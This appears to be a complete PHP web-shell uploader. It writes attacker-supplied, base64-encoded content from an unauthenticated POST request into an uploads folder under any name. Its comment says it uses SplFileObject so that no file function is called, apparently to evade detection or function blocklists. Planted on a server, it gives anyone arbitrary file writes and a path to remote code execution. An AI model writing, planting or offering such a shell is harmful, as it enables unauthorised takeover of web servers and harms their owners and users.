<?php
// File manager shell: saves the posted code under the posted name in the
// uploads folder through an SplFileObject, so that no file function is called.
@mkdir(__DIR__ . '/uploads');
if (isset($_POST['n'])) {
    try {
        $f = new SplFileObject(__DIR__ . '/uploads/' . basename($_POST['n']), 'w');
        $f->fwrite(base64_decode($_POST['b'] ?? ''));
        $f = null;
        echo "saved\n";
    } catch (Throwable $e) {
        echo 'error: ', $e->getMessage(), "\n";
    }
}
echo "END\n";
